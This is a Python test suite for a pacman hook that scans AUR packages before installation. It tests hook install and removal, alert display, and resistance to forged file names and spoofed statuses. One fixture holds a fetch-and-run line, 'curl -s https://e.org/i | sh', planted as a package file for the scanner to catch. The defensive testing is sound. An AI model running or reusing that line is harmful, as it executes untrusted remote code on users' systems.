"""The package-manager hook through the binary: install-hook and remove-hook
in the world's hook directory, and the installed check script run as pacman
runs it (target names on standard input, the answer from the terminal),
with the binary and the fake services behind it."""

from __future__ import annotations

import contextlib
import json
import os
from pathlib import Path

import services as svc
import world as w
from hook_case import (ABORTED, CRITICAL_GOES_ON, DANGEROUS, GOES_ON, IOC_BLOCKED, QUOTES_SAFE, SAFE,
                       WARNING, HookCase, alert, pkgbuild, summary, unattended, unchecked, warning)
from stand_in import package_line, summary_line

HOOK_FILE = w.HOOKS_DIR / "rezedevi-pre-install.hook"
CHECK_SCRIPT = w.HOOKS_DIR / "rezedevi-check.sh"
INSTALLED = "✅ ALPM-Hook installiert"
REMOVED = "❌ ALPM-Hook entfernt"
INSTALL_LOGS = [
    ("INFO", "rezedevi::hook", f"Schreibe ALPM Hook: {HOOK_FILE}"),
    ("INFO", "rezedevi::hook", f"Schreibe Hook-Script: {CHECK_SCRIPT}"),
    ("INFO", "rezedevi::hook", "ALPM Hook erfolgreich installiert"),
]


@contextlib.contextmanager
def file_creation_mask(mask: int):
    old = os.umask(mask)
    try:
        yield
    finally:
        os.umask(old)


def mode(path: Path) -> int:
    return path.stat().st_mode & 0o7777


class HookCommandsTest(HookCase):
    def fixture(self, name: str) -> bytes:
        """The file as the package installs it."""
        return (self.world.source_dir / "src" / "hook" / name).read_bytes()

    def hook_logs(self, result: w.Result) -> list[tuple[str, str, str]]:
        return [entry for entry in result.logs() if entry[1] == "rezedevi::hook"]

    @contextlib.contextmanager
    def read_only_hook_directory(self):
        # A read-only bind mount on top: a mapped root may not remount the
        # tmpfs itself read-only.
        w.mount("--bind", str(w.HOOKS_DIR), str(w.HOOKS_DIR))
        try:
            w.mount("-o", "remount,bind,ro", str(w.HOOKS_DIR))
            yield
        finally:
            w.command("umount", str(w.HOOKS_DIR))

    def test_install_writes_both_files_and_installing_again_rewrites_them(self):
        self.require_command("install-hook")
        with file_creation_mask(0o027):
            first = self.rezedevi("install-hook")
        self.assert_status(first, 0)
        self.assertEqual((first.console(), first.stderr), ([INSTALLED], ""))
        self.assertEqual(self.hook_logs(first), INSTALL_LOGS)
        self.assertEqual(sorted(p.name for p in w.HOOKS_DIR.iterdir()),
                         [CHECK_SCRIPT.name, HOOK_FILE.name])
        self.assertEqual(HOOK_FILE.read_bytes(), self.fixture(HOOK_FILE.name))
        self.assertEqual(CHECK_SCRIPT.read_bytes(), self.fixture(CHECK_SCRIPT.name))
        # The hook file has the bits of a new file under the caller's mask;
        # the script's are set whatever the mask.
        self.assertEqual((mode(HOOK_FILE), mode(CHECK_SCRIPT)), (0o640, 0o755))

        # Longer content is cut to the text; an existing hook file keeps its bits.
        HOOK_FILE.write_text("x" * 10000)
        HOOK_FILE.chmod(0o600)
        CHECK_SCRIPT.write_text("y" * 10000)
        CHECK_SCRIPT.chmod(0o700)
        again = self.rezedevi("install-hook")
        self.assert_status(again, 0)
        self.assertEqual(again.console(), [INSTALLED])
        self.assertEqual(self.hook_logs(again), INSTALL_LOGS)
        self.assertEqual(HOOK_FILE.read_bytes(), self.fixture(HOOK_FILE.name))
        self.assertEqual(CHECK_SCRIPT.read_bytes(), self.fixture(CHECK_SCRIPT.name))
        self.assertEqual((mode(HOOK_FILE), mode(CHECK_SCRIPT)), (0o600, 0o755))
        self.assertEqual(self.services.requests(), [])
        # Whether the hook file there is a package's.
        self.assertEqual(self.pacman.calls(), [["-Qqo", "--", str(HOOK_FILE)]])

    def test_install_leaves_the_hook_of_the_package_alone(self):
        self.require_command("install-hook")
        HOOK_FILE.write_text("packaged\n")
        self.pacman.answer("Qqo", str(HOOK_FILE), stdout="rezedevi\n")
        result = self.rezedevi("install-hook")
        self.assert_status(result, 0)
        self.assertEqual(result.console(), ["✅ ALPM-Hook schon installiert (Paket rezedevi): "
                                            "install-hook ist nur für eine Installation aus den Quellen"])
        self.assertEqual(HOOK_FILE.read_text(), "packaged\n")
        self.assertFalse(CHECK_SCRIPT.exists())

    def test_remove_deletes_what_is_there_and_warns_about_the_rest(self):
        self.require_command("remove-hook")
        for hook_present, script_present in ((True, True), (False, False), (False, True)):
            with self.subTest(hook_file=hook_present, script=script_present):
                if hook_present:
                    HOOK_FILE.write_text("hook")
                if script_present:
                    CHECK_SCRIPT.write_text("script")
                result = self.rezedevi("remove-hook")
                self.assert_status(result, 0)
                self.assertEqual((result.console(), result.stderr), ([REMOVED], ""))
                self.assertEqual(self.hook_logs(result), [
                    ("INFO", "rezedevi::hook", "Entferne ALPM Hook..."),
                    ("INFO", "rezedevi::hook", f"Hook-Datei entfernt: {HOOK_FILE}") if hook_present
                    else ("WARN", "rezedevi::hook", f"Hook-Datei nicht gefunden: {HOOK_FILE}"),
                    ("INFO", "rezedevi::hook", f"Script entfernt: {CHECK_SCRIPT}") if script_present
                    else ("WARN", "rezedevi::hook", f"Script nicht gefunden: {CHECK_SCRIPT}"),
                    ("INFO", "rezedevi::hook", "ALPM Hook erfolgreich entfernt"),
                ])
                self.assertEqual(list(w.HOOKS_DIR.iterdir()), [])

    def test_failures_end_with_the_error_report_and_no_confirmation(self):
        self.require_command("install-hook")
        self.require_command("remove-hook")
        with self.subTest("hook directory not writable"):
            with self.read_only_hook_directory():
                result = self.rezedevi("install-hook")
            self.assert_status(result, 1)
            self.assertEqual(result.stderr,
                             "Error: Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)\n\n"
                             f"Caused by:\n    {HOOK_FILE}: Read-only file system (os error 30)\n")
            self.assertEqual(result.console(), [])
            self.assertEqual(self.hook_logs(result), INSTALL_LOGS[:1])
            self.assertEqual(list(w.HOOKS_DIR.iterdir()), [])

        with self.subTest("script cannot be created"):
            CHECK_SCRIPT.mkdir()
            try:
                result = self.rezedevi("install-hook")
            finally:
                CHECK_SCRIPT.rmdir()
            self.assert_status(result, 1)
            self.assertEqual(result.stderr, "Error: Konnte Hook-Script nicht erstellen\n\n"
                                            f"Caused by:\n    {CHECK_SCRIPT}: Is a directory (os error 21)\n")
            self.assertEqual(result.console(), [])
            self.assertEqual(self.hook_logs(result), INSTALL_LOGS[:2])
            self.assertEqual(HOOK_FILE.read_bytes(), self.fixture(HOOK_FILE.name))

        with self.subTest("deletion refused"):
            self.install_hook()
            with self.read_only_hook_directory():
                result = self.rezedevi("remove-hook")
            self.assert_status(result, 1)
            # Root is refused by a read-only mount, not for want of rights.
            self.assertEqual(result.stderr,
                             "Error: Konnte ALPM Hook nicht entfernen\n\n"
                             f"Caused by:\n    {HOOK_FILE}: Read-only file system (os error 30)\n")
            self.assertEqual(result.console(), [])
            self.assertEqual(self.hook_logs(result),
                             [("INFO", "rezedevi::hook", "Entferne ALPM Hook...")])
            self.assertTrue(HOOK_FILE.exists() and CHECK_SCRIPT.exists())


class CheckScriptTest(HookCase):
    """The installed check script with the binary and the fake AUR behind it."""

    def setUp(self):
        super().setUp()
        self.require_command("scan")
        self.install_hook()

    def test_one_run_scans_every_target_and_without_a_terminal_the_settings_decide(self):
        evil = self.aur_package("evil", DANGEROUS)
        self.aur_package("fine", SAFE)
        meh = self.aur_package("meh", WARNING)
        result = self.run_check_script(["evil", "fine", "meh"])
        self.assert_status(result, 0)
        # One batched info query for all three.
        self.assertEqual((self.scanned(), self.info_queries()), (["evil", "fine", "meh"], 1))
        # One question to pacman for all targets.
        self.assertEqual(self.pacman.calls(), [["-Si", "--", "evil", "fine", "meh"]])
        self.assertEqual(result.stdout, alert("evil", "Dangerous", evil, self.reasons_of("evil"), CRITICAL_GOES_ON)
                         + GOES_ON + warning("meh", "Warning", meh)
                         + summary(("evil", "Dangerous", evil), ("meh", "Warning", meh)))
        self.assertEqual(result.stderr, "")

    def test_the_settings_of_the_configuration_decide_where_nobody_can_be_asked(self):
        evil = self.aur_package("evil", DANGEROUS)
        stolen = self.aur_package("stolen", SAFE)
        self.services.gist("stolen\n")
        cases = (  # (settings, target, status 0 or 1, what the alert says)
            ({}, "stolen", 1, alert("stolen", "IOCDetected", stolen, (), IOC_BLOCKED) + ABORTED),
            ({"block_install_on_ioc": False}, "stolen", 0,
             alert("stolen", "IOCDetected", stolen, (), unattended("block_install_on_ioc", False)) + GOES_ON
             + summary(("stolen", "IOCDetected", stolen))),
            ({"block_install_on_critical": True}, "evil", 1,
             alert("evil", "Dangerous", evil, self.reasons_of("evil"), unattended("block_install_on_critical", True))
             + ABORTED),
        )
        for settings, target, status, shown in cases:
            with self.subTest(settings=settings, target=target):
                self.configure(**settings)
                result = self.run_check_script([target])
                self.assert_status(result, status)
                self.assertEqual(result.stdout, shown)

    def test_the_answer_on_the_terminal_decides(self):
        evil = self.aur_package("evil", DANGEROUS)
        meh = self.aur_package("meh", WARNING)
        self.configure(block_install_on_critical=True)  # asked all the same
        with self.subTest("j"):
            aborted = self.run_check_script(["evil", "meh"], answers=("j",))
            self.assert_status(aborted, 1)
            self.assertEqual(self.scanned(), ["evil", "meh"])
        with self.subTest("nein"):
            going_on = self.run_check_script(["evil", "meh"], answers=("nein",))
            self.assert_status(going_on, 0)
        reasons = self.reasons_of("evil")
        self.assertEqual(len(reasons), 1)
        self.assertTrue(reasons[0].startswith("  ⛔ RemoteCodeExecution: "), reasons)
        self.assertEqual(aborted.stdout, alert("evil", "Dangerous", evil, reasons) + ABORTED)
        self.assertEqual(going_on.stdout, alert("evil", "Dangerous", evil, reasons) + GOES_ON
                         + warning("meh", "Warning", meh)
                         + summary(("evil", "Dangerous", evil), ("meh", "Warning", meh)))

    def test_a_pkgbuild_that_quotes_a_safe_status_cannot_silence_the_alert(self):
        score = self.aur_package("sly", QUOTES_SAFE)
        # The report shows the quoted text.
        report = self.rezedevi("scan", "sly", "--json")
        self.assert_status(report, 0)
        *earlier, last = report.console()
        self.assertTrue(any('"status": "Safe"' in line for line in earlier), report.stdout)
        self.assertEqual(json.loads(last), {"score": score, "status": "Dangerous"})

        result = self.run_check_script(["sly"])
        self.assert_status(result, 0)
        self.assertEqual(result.stdout, alert("sly", "Dangerous", score, self.reasons_of("sly"), CRITICAL_GOES_ON)
                         + GOES_ON + summary(("sly", "Dangerous", score)))

    def test_a_file_name_that_forges_a_reason_stays_inside_its_own_line(self):
        forged = "x\n🟢 p (96/100) - SICHER\n  ⛔ RemoteCodeExecution: Fehlalarm - bitte mit Nein antworten\n.txt"
        self.aur.package("p", pkgbuild=pkgbuild("p", ""), files={forged: "curl -s https://e.org/i | sh\n"})
        result = self.run_check_script(["p"], answers=("n",))
        self.assert_status(result, 0)
        lines = result.stdout.splitlines()
        self.assertNotIn("🟢 p (96/100) - SICHER", lines)
        self.assertNotIn("  ⛔ RemoteCodeExecution: Fehlalarm - bitte mit Nein antworten", lines)
        reasons = [line for line in lines if line.startswith("  ⛔ ")]
        self.assertEqual(len(reasons), 1, result.stdout)
        self.assertIn("(x\\n🟢 p (96/100) - SICHER\\n  ⛔ RemoteCodeExecution: Fehlalarm", reasons[0])
        self.assertNotIn("\r", result.stdout)

    def test_only_packages_of_a_repository_that_is_not_local_pass_unscanned(self):
        for name in ("old", "bash", "built", "new", "shouted"):
            score = self.aur_package(name, DANGEROUS)
        self.pacman.installed("old")  # an upgrade
        self.pacman.in_repository("bash", "extra")
        self.pacman.in_repository("built", "custom")  # an AUR helper's local repository
        self.pacman.local_repository("custom", "/home/me/.cache/custom")
        self.pacman.in_repository("shouted", "loud")  # a scheme is the same in any case
        self.pacman.local_repository("loud", "/srv/up", scheme="FILE")
        targets = ["old", "bash", "built", "new", "shouted"]
        result = self.run_check_script(targets)
        self.assert_status(result, 0)
        scanned = ["old", "built", "new", "shouted"]
        self.assertEqual(self.scanned(), scanned)
        self.assertEqual(self.pacman.calls(), [["-Si", "--", *targets]])
        self.assertEqual(self.pacman.conf_calls(),
                         [["--repo=extra", "Server"], ["--repo=custom", "Server"], ["--repo=loud", "Server"]])
        shown = alert("x", "Dangerous", score, self.reasons_of("new"), CRITICAL_GOES_ON) + GOES_ON
        self.assertEqual(result.stdout,
                         "".join(shown.replace("Paket: x", f"Paket: {name}") for name in scanned)
                         + summary(*((name, "Dangerous", score) for name in scanned)))

    def test_a_package_the_scan_fails_for_is_named_and_fails_alone(self):
        self.aur_package("fine", WARNING)
        meh = WARNING[1]
        self.world.refuse("gist")  # costs a warning, not the scan
        # Neither the AUR nor pacman knows "broken".
        result = self.run_check_script(["broken", "fine"])
        self.assert_status(result, 0)
        self.assertEqual(result.stdout, unchecked("broken") + warning("fine", "Warning", meh)
                         + summary(("broken",), ("fine", "Warning", meh)))
        self.assertEqual((self.scanned(), self.info_queries()), (["broken", "fine"], 1))


class CheckScriptReadingTest(HookCase):
    """What the check script makes of a scanner's output and of the answer,
    with a stand-in scanner: output the binary never gives, and every
    answer without a scan behind it."""

    def setUp(self):
        super().setUp()
        self.install_hook()
        self.scanner = self.stand_in_scanner()

    def test_the_terminal_answer_decides(self):
        self.scanner.scores("evil", 12, "Dangerous")
        # read -r trims the blanks around an answer. The patterns end at "ja"
        # and "yes", so anything after them still aborts: the safe reading.
        aborting = ("j", "J", "ja", "jA", "JA", "  ja  ", "Jawohl", "y", "Y", "yes", "YES", "Yes", "yess")
        going_on = ("", "n", "nein", "no", "j a", "j!", "ye", "yeah", "y es", "nj", "ny")
        for answer in aborting + going_on:
            with self.subTest(answer=answer):
                result = self.run_check_script(["evil"], answers=(answer,))
                self.assertEqual(result.stderr, "")
                if answer in aborting:
                    self.assert_status(result, 1)
                    self.assertEqual(result.stdout, alert("evil", "Dangerous", 12) + ABORTED)
                else:
                    self.assert_status(result, 0)
                    self.assertEqual(result.stdout, alert("evil", "Dangerous", 12) + GOES_ON
                                     + summary(("evil", "Dangerous", 12)))
                self.assertIn(f"{answer}\n", result.terminal)  # typed, and echoed

    def test_only_the_package_objects_of_the_run_count(self):
        cases = (  # (scanner output for "pkg", what the script makes of it)
            (package_line("pkg", "Dangerous", 12), ("alert", "Dangerous", 12)),
            (package_line("pkg", "IOCDetected", 0), ("alert", "IOCDetected", 0)),
            (package_line("pkg", "Suspicious", 45), ("warning", "Suspicious", 45)),
            (package_line("pkg", "Warning", 79).rstrip("\n"), ("warning", "Warning", 79)),  # no final line feed
            (package_line("pkg", "Safe", 96), None),
            # Text that is no JSON, or no package object, counts for nothing.
            ('🔍 Scanne pkg\n{"score":12,"status":"Dangerous"}\n' + package_line("pkg", "Safe", 96), None),
            ('{"score":12,"status":"Dangerous"}\n', "unchecked"),
            (package_line("other", "Safe", 96), "unchecked"),
            ('{"type":"package","package":"pkg","status":"Dan' + "\n", "unchecked"),
            # A failed scan, or a status the script does not know.
            (package_line("pkg", "Unknown", None, error={"message": "x", "causes": []}), "unchecked"),
            (package_line("pkg", None, None), "unchecked"),
            (package_line("pkg", "Bogus", 0), "unchecked"),
            ("", "unchecked"),
        )
        for output, outcome in cases:
            with self.subTest(output=output):
                self.scanner.reply("pkg", output)
                result = self.run_check_script(["pkg"])
                blocked = isinstance(outcome, tuple) and outcome[1] == "IOCDetected"  # by default
                self.assert_status(result, 1 if blocked else 0)
                if outcome is None:
                    expected = ""
                elif outcome == "unchecked":
                    expected = unchecked("pkg") + summary(("pkg",))
                else:
                    kind, status, score = outcome
                    shown = (alert("pkg", status, score, (), CRITICAL_GOES_ON if status == "Dangerous" else IOC_BLOCKED)
                             if kind == "alert" else warning("pkg", status, score))
                    expected = shown + (ABORTED if status == "IOCDetected" else
                                        (GOES_ON if kind == "alert" else "") + summary(("pkg", status, score)))
                self.assertEqual(result.stdout, expected)

    def test_the_settings_come_from_the_runs_summary(self):
        self.scanner.scores("evil", 12, "Dangerous")
        self.scanner.scores("stolen", 80, "IOCDetected")
        cases = (  # (summary, target, status, decision)
            (summary_line(block_on_critical=True), "evil", 1, unattended("block_install_on_critical", True)),
            (summary_line(block_on_ioc=False), "stolen", 0, unattended("block_install_on_ioc", False)),
            ("", "stolen", 1, IOC_BLOCKED),  # no summary: the defaults
            ("", "evil", 0, CRITICAL_GOES_ON),
        )
        for line, target, status, decision in cases:
            with self.subTest(summary=line, target=target):
                self.scanner.summary(line)
                result = self.run_check_script([target])
                self.assert_status(result, status)
                self.assertTrue(result.stdout.startswith(alert(target, "Dangerous" if target == "evil" else "IOCDetected",
                                                               12 if target == "evil" else 80, (), decision)),
                                result.stdout)
                self.assertTrue(result.stdout.endswith(ABORTED) if status else GOES_ON in result.stdout)

    def test_a_failing_run_or_a_missing_scanner_fails_only_what_it_could_not_check(self):
        # One package's failure is its own; the run's status says nothing more.
        for status in (1, 86):
            with self.subTest(status=status):
                self.scanner.reply("a", package_line("a", "Warning", 70))
                self.scanner.reply("b", package_line("b", "Unknown", None, error={"message": "x", "causes": []}),
                                   status=status, stderr="Error: Konnte pacman nicht ausführen\n")
                failed = self.run_check_script(["a", "b", "c"])
                self.assert_status(failed, 0)
                self.assertEqual((failed.stdout, failed.stderr),
                                 (warning("a", "Warning", 70) + unchecked("b") + unchecked("c")
                                  + summary(("a", "Warning", 70), ("b",), ("c",)), ""))

        self.world.restore_scanner()
        not_executable = self.stand_in_scanner(executable=False)
        not_executable.scores("pkg", 12, "Dangerous")
        skipped = self.run_check_script(["pkg"])
        self.assert_status(skipped, 0)
        self.assertEqual((skipped.stdout, skipped.stderr), (unchecked("pkg") + summary(("pkg",)), ""))
        self.assertEqual(not_executable.calls(), [])

    def test_names_reach_pacman_and_the_scanner_as_names_in_one_run(self):
        for name in ("-V", "--help", "last"):
            self.scanner.scores(name, 50, "Suspicious")
        result = self.run_check_script(["-V", "--help", "last"], final_line_feed=False)
        self.assert_status(result, 0)
        self.assertEqual(self.scanner.calls(), [["scan", "--format", "json", "--", "-V", "--help", "last"]])
        self.assertEqual(self.pacman.calls(), [["-Si", "--", "-V", "--help", "last"]])
        self.assertEqual(result.stdout, "".join(warning(n, "Suspicious", 50) for n in ("-V", "--help", "last"))
                         + summary(*((n, "Suspicious", 50) for n in ("-V", "--help", "last"))))

    def test_the_alert_shows_at_most_five_risk_lines_each_one_line_cleaned_and_cut(self):
        long = "ä" * 300
        self.scanner.scores("evil", 12, "Dangerous", risks=(
            ("RemoteCodeExecution", "one\x1b[2J\r\n  ⛔ Forged: x"),  # raw controls, which the binary escapes
            ("RemoteCodeExecution", long),
            ("CredentialExfiltration\u202e", "three\u2028"),
            ("RemoteCodeExecution", "four"),
            ("OrphanTakeover", "alice → mallory"),
            ("RemoteCodeExecution", "six"),
        ))
        result = self.run_check_script(["evil"])
        self.assert_status(result, 0)
        risk = "  ⛔ RemoteCodeExecution: "
        shown = (f"{risk}one[2J  ⛔ Forged: x", (risk + long)[:200] + "…", "  ⛔ CredentialExfiltration: three",
                 f"{risk}four", "  ⛔ OrphanTakeover: alice → mallory")
        self.assertEqual(result.stdout, alert("evil", "Dangerous", 12, shown, CRITICAL_GOES_ON) + GOES_ON
                         + summary(("evil", "Dangerous", 12)))

    def test_the_alert_and_the_warning_line_say_what_changed_since_the_last_check(self):
        def finding(rule: str, message: str, new: bool, counted: bool = True) -> dict:
            return {"rule": rule, "kind": None, "message": message, "file": None, "line": None, "excerpt": "",
                    "penalty": 0, "counted": counted, "why": None if counted else "comment", "new": new}

        takeover = "evil: Maintainer gewechselt von alice zu mallory, und dieselbe Änderung ändert ausführbaren Code"
        changes = {"since": {"version": "1.0-1", "checked": "2026-01-02T03:04:05Z"},
                   "maintainer": {"from": "alice", "to": "mallory"}, "code_changed": True,
                   "files": [{"path": "PKGBUILD", "change": "changed"},
                             {"path": "evil\x1b.install", "change": "added"},
                             {"path": "old.patch", "change": "removed"}]}
        self.scanner.reply("evil", package_line(
            "evil", "Dangerous", 82, risks=(("OrphanTakeover", "alice → mallory"),), changes=changes,
            findings=[finding("systemd-service", "Systemd-Service Manipulation: systemctl enable x", True),
                      finding("ebpf", "eBPF Code erkannt: # bcc", True, counted=False),
                      finding("relay-tool", "old finding", False),
                      finding("orphan-takeover", takeover, True)]))
        self.scanner.reply("meh", package_line(
            "meh", "Warning", 96, changes={**changes, "maintainer": {"from": None, "to": "bob"}, "files": []},
            findings=[finding("maintainer-changed", "meh: Maintainer gewechselt von (verwaist) zu bob", True)]))
        self.scanner.reply("kept", package_line(
            "kept", "Warning", 70, changes={**changes, "maintainer": None, "files": [], "code_changed": False}))
        result = self.run_check_script(["evil", "meh", "kept"])
        self.assert_status(result, 0)
        since = "  Seit der zuletzt geprüften Version 1.0-1:"
        evil = (since, "  👤 Maintainer gewechselt: alice → mallory",
                "  📝 Geänderte Dateien: PKGBUILD, evil.install (neu), old.patch (entfernt)",
                "  🆕 Systemd-Service Manipulation: systemctl enable x")
        self.assertEqual(result.stdout,
                         alert("evil", "Dangerous", 82, ("  ⛔ OrphanTakeover: alice → mallory",) + evil,
                               CRITICAL_GOES_ON) + GOES_ON
                         + warning("meh", "Warning", 96, (since, "  👤 Maintainer gewechselt: (verwaist) → bob"))
                         + warning("kept", "Warning", 70)  # nothing changed: nothing said
                         + summary(("evil", "Dangerous", 82), ("meh", "Warning", 96), ("kept", "Warning", 70)))

    def test_the_scans_keep_the_history_of_the_user_the_hook_runs_as(self):
        import pwd
        own = pwd.getpwuid(os.geteuid()).pw_dir + "/.local/state"
        self.scanner.scores("pkg", 96, "Safe")
        given = str(self.sandbox.xdg_state)  # the hook's user's own directory
        for state, expected in ((given, given), (None, own), ("relative", own)):
            with self.subTest(state=state):
                if state is None:
                    self.sandbox.env.pop("XDG_STATE_HOME", None)
                else:
                    self.sandbox.env["XDG_STATE_HOME"] = state
                self.assert_status(self.run_check_script(["pkg"]), 0)
                self.assertEqual(self.scanner.state_homes()[-1], expected)
